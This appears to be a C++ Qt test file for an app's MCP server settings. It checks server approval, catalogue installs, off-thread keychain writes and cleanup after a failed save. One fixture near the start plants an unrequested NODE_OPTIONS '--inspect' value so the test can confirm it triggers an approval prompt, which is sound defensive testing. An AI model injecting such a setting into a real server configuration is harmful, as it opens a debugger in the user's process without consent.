    held->set(extra->id(), R"({"FILES_ROOT":"/srv","NODE_OPTIONS":"--inspect"})");
    MCPServerPaneServices pane;
    pane.editor = services();
    pane.editor.secrets = std::make_shared<platform::MCPSecretStore>(held);
    pane.catalogue = {mcp::MCPCatalog::Entry{"files", "stdio", "npx", pinnedArgs, {"FILES_ROOT"}}};
    MCPServerListModel model(pane);
    QAbstractItemModelTester tester(&model, QAbstractItemModelTester::FailureReportingMode::Fatal);
    auto needsApproval = [&](int row) { return model.data(model.index(row), MCPServerListModel::needsApprovalRole).toBool(); };

    model.reload();
    // While the pairs are unread the list gives the cautious answer and asks for approval. Showing
    // the server as trusted first and withdrawing it later would let an unexpected variable
    // through in the meantime.
    EXPECT_TRUE(needsApproval(0)) << "until the names are known, only an approval here counts";
    EXPECT_TRUE(needsApproval(1));
    ASSERT_TRUE(test::runUntil([&] { return held->callsStarted() > 0; }));
    EXPECT_TRUE(test::mainLoopTurnsWhileHeld([&] { return held->callsFinished() == 0; }));
    held->setOpen(true);
    ASSERT_TRUE(test::runUntil([&] { return !needsApproval(0); })) << "the pinned entry with its own names";
    EXPECT_TRUE(needsApproval(1)) << "a name the entry does not ask for";

    // A delete takes the record at once and the pairs on the lane.
    held->setOpen(false);
    // Calls have finished by now, so the check further down compares with this count and not with
    // zero.
    const int finished = held->callsFinished();
    ASSERT_TRUE(model.remove(0));
    // Three rows, counting the web search entry, become two before the keychain has answered.
    EXPECT_EQ(model.rowCount(), 2);
    EXPECT_TRUE(test::mainLoopTurnsWhileHeld([&] { return held->callsFinished() == finished; }));
    held->setOpen(true);
    EXPECT_TRUE(test::runUntil([&] { return !held->contains(plain->id()); }));
    EXPECT_TRUE(held->contains(extra->id()));
}

#include "Pellix_Mac/settings/mcpdirectoryviewmodel.h"

namespace {
// Builds a catalogue entry in one of two shapes: a local one gets a command with a pinned package
// version, the others get an address and no command. The keys are the names of values the user has
// yet to supply.
tools::MCPCatalogEntry catalogueEntry(const QString &id, const QString &name, const QString &category,
                                      tools::MCPCatalogEntry::Transport transport, QStringList keys = {}) {
    tools::MCPCatalogEntry e;
    e.id = id;
    e.name = name;
    e.category = category;
    e.summary = name + " tools";
    e.transport = transport;
    if (transport == tools::MCPCatalogEntry::Transport::stdio) {
        e.command = QStringLiteral("npx");
        e.args = {"-y", "@example/" + id + "@1.0.0"};
    } else {
        e.sseURL = "https://" + id + ".example/mcp";
    }
    e.requiredEnvKeys = keys;
    return e;
}
}  // namespace

TEST_F(MCPEditorTest, TheDirectoryInstallsEntriesAndSaysWhatIsLeftToDo) {
    using T = tools::MCPCatalogEntry::Transport;
    const QList<tools::MCPCatalogEntry> entries{
        catalogueEntry("notes", "Notes", "productivity", T::http),
        catalogueEntry("search", "Search", "Web", T::http, {"SEARCH_API_KEY", "SEARCH_REGION"}),
        catalogueEntry("files", "Files", "Local", T::stdio),
        catalogueEntry("calendar", "Calendar", "productivity", T::sse),
    };
    // By category in plain character order (capitals first), catalogue order within one.
    const auto ordered = directoryOrder(entries);
    QStringList names;
    for (const auto &e : ordered) names.append(e.name);
    // Capitals sort before small letters, so "Local" and "Web" come ahead of "productivity". Notes
    // and Calendar share a category and keep their catalogue order, which is not alphabetical. The
    // row numbers below rest on this: 0 Files, 1 Search, 2 Notes, 3 Calendar.
    EXPECT_EQ(names, (QStringList{"Files", "Search", "Notes", "Calendar"}));

    // One added by hand under an entry's name counts; one from another entry does not.
    auto byHand = store::MCPServerConfig::make("Calendar", "sse", std::nullopt, QStringList{}, QStringLiteral("https://c/sse"));
    auto other = store::MCPServerConfig::make("Notes", "http", std::nullopt, QStringList{}, QStringLiteral("https://n/mcp"));
    // A server that carries a catalogue id is matched by that id, so this one does not make the
    // Notes entry installed even though the names agree. The server above has no id and is matched
    // by its name.
    other->setCatalogId(QStringLiteral("someone-else"));
    context->insert(byHand);
    context->insert(other);
    ASSERT_TRUE(context->save());

    MCPDirectoryViewModel directory(services(), entries);
    QAbstractItemModelTester tester(&directory, QAbstractItemModelTester::FailureReportingMode::Fatal);
    directory.setToastDuration(std::chrono::milliseconds(200));
    directory.reload();
    auto role = [&](int row, int r) { return directory.data(directory.index(row), r); };
    EXPECT_EQ(role(1, MCPDirectoryViewModel::needsRole).toString(), "Needs: SEARCH_API_KEY, SEARCH_REGION");
    EXPECT_EQ(role(3, MCPDirectoryViewModel::serverIdRole).toString(), byHand->id());
    EXPECT_FALSE(role(2, MCPDirectoryViewModel::installedRole).toBool()) << "a server from another entry is no match";
    EXPECT_EQ(directory.editorFor(2), nullptr) << "a row that is not installed opens nothing";
    EXPECT_NE(directory.editorFor(3), nullptr);
    EXPECT_FALSE(directory.install(3)) << "an installed entry has no install button";

    struct Case {
        int row;
        bool enabled;
        QString message;
    };
    // The three outcomes: a remote entry that needs no keys is switched on at once, one that needs
    // keys waits for them, and a local entry stays off even without keys, so the user decides when
    // its process may run.
    const Case cases[] = {
        {2, true, "Installed and enabled “Notes” — its tools are available to agents now."},
        {1, false, "Installed “Search” — add your keys and enable it in MCP settings."},
        {0, false, "Installed “Files” — enable it in MCP settings."},
    };
    for (const auto &c : cases) {
        ASSERT_TRUE(directory.install(c.row)) << c.row;
        EXPECT_EQ(directory.toast(), c.message);
        EXPECT_TRUE(role(c.row, MCPDirectoryViewModel::installedRole).toBool());
        const QString id = role(c.row, MCPDirectoryViewModel::serverIdRole).toString();
        auto all = stored();
        auto it = std::find_if(all.begin(), all.end(), [&](const auto &s) { return s->id() == id; });
        ASSERT_NE(it, all.end()) << "saved to the store";
        EXPECT_EQ((*it)->isEnabled(), c.enabled);
        EXPECT_EQ((*it)->catalogId(), ordered[c.row].id);
    }
    const auto saved = stored();
    // Used for Search and Files, which have one stored row each. Notes has two by now, the one
    // added by hand and the installed one, so a lookup by that name could return either.
    auto named = [&](const QString &name) {
        return *std::find_if(saved.begin(), saved.end(), [&](const auto &s) { return s->name() == name; });
    };
    // The required names are stored with empty values, so the editor can list them for the user to
    // fill in. The read goes through the lane because the install writes them there.
    EXPECT_EQ(storedPairs(named("Search")->id()), (Pairs{{"SEARCH_API_KEY", ""}, {"SEARCH_REGION", ""}}));
    EXPECT_TRUE(mcp::MCPLocalTrust::isTrusted(*defaults, *named("Files"), *secretStore, {})) << "a local entry installed here is approved here";
    // Each message's timer clears whatever shows: the last one goes with the first install's timer.
    ASSERT_TRUE(test::runUntil([&] { return directory.toast().isEmpty(); }, std::chrono::seconds(5)));
}

TEST_F(MCPEditorTest, AnInstallWritesItsEmptyKeyEntriesOffTheUIThread) {
    auto held = std::make_shared<test::HeldKeychain>();
    auto withHeld = services();
    withHeld.secrets = std::make_shared<platform::MCPSecretStore>(held);
    MCPDirectoryViewModel directory(withHeld, {catalogueEntry("search", "Search", "Web",
                                                              tools::MCPCatalogEntry::Transport::http, {"SEARCH_API_KEY"})});
    directory.reload();
    ASSERT_TRUE(directory.install(0));
    EXPECT_EQ(stored().size(), 1u) << "the record is saved at once";
    // The row already knows its server id while the keychain is still held, so the row's state
    // comes from the saved record and does not wait for the pairs.
    const QString id = directory.data(directory.index(0), MCPDirectoryViewModel::serverIdRole).toString();
    EXPECT_TRUE(test::mainLoopTurnsWhileHeld([&] { return held->callsFinished() == 0; }));
    held->setOpen(true);
    ASSERT_TRUE(test::runUntil([&] { return held->contains(id); }));
    EXPECT_EQ(held->value(id), R"({"SEARCH_API_KEY":""})");
}

TEST_F(MCPEditorTest, AnInstallTheStoreRefusesLeavesNothingBehindAndSaysSo) {
    const QList<tools::MCPCatalogEntry> entries{
        catalogueEntry("search", "Search", "Web", tools::MCPCatalogEntry::Transport::http, {"SEARCH_API_KEY"})};
    MCPDirectoryViewModel directory(services(), entries);
    directory.reload();
    failStoreSaves = 1;
    EXPECT_FALSE(directory.install(0));
    EXPECT_TRUE(directory.toast().startsWith("“Search” could not be installed: ")) << directory.toast().toStdString();
    EXPECT_TRUE(stored().empty());
    // Read through the directory's own context, which also shows records that were inserted and
    // not saved. The check above it sees saved rows alone and would miss a leftover that the next
    // save would write.
    EXPECT_TRUE(context->fetch(store::FetchDescriptor<store::MCPServerConfig>{})->empty()) << "nothing left pending";
    EXPECT_TRUE(secrets->items.isEmpty()) << "the empty key entries went too";
    EXPECT_FALSE(directory.data(directory.index(0), MCPDirectoryViewModel::installedRole).toBool());
    // The failure was set for one save, so this attempt gets through. It also shows that the
    // failed one did not leave the entry marked as installed, and the single stored row shows that
    // nothing was added twice.
    EXPECT_TRUE(directory.install(0)) << "a second try installs it";
    EXPECT_EQ(stored().size(), 1u);
}
